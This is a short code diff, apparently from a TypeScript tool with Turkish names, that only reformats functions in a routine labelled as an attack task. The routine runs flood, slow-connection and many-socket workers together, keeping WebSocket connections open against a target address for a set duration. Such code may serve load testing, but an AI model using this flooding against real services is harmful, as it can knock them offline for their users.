@@ -118,23 +118,24 @@ async function yavas(g: SaldiriGorevi, token: string, k: number, son: number): P
 }
 
 async function cokSoket(g: SaldiriGorevi, son: number): Promise<void> {
-  await Promise.all(Array.from({ length: g.soket }, async () => {
-    while (Date.now() < son) {
-      const ws = await ac(g.adres);
-      if (ws) await new Promise<void>((coz) => ws.once('close', () => coz()));
-      await bekle(500);
-    }
-  }));
+  await Promise.all(
+    Array.from({ length: g.soket }, async () => {
+      while (Date.now() < son) {
+        const ws = await ac(g.adres);
+        if (ws) await new Promise<void>((coz) => ws.once('close', () => coz()));
+        await bekle(500);
+      }
+    }),
+  );
 }
 
 async function saldir(g: SaldiriGorevi): Promise<void> {
   const son = Date.now() + g.sureMs;
-  await Promise.all([
-    sel(g, son),
-    ...g.yavaslar.map((t, k) => yavas(g, t, k, son)),
-    cokSoket(g, son),
-    bekle(g.sureMs),
-  ].map((p) => Promise.race([p, bekle(g.sureMs + 1000)])));
+  await Promise.all(
+    [sel(g, son), ...g.yavaslar.map((t, k) => yavas(g, t, k, son)), cokSoket(g, son), bekle(g.sureMs)].map((p) =>
+      Promise.race([p, bekle(g.sureMs + 1000)]),
+    ),
+  );
   bitti = true;
   for (const ws of soketler) ws.terminate();
   process.send?.(sonuc, () => process.exit(0));
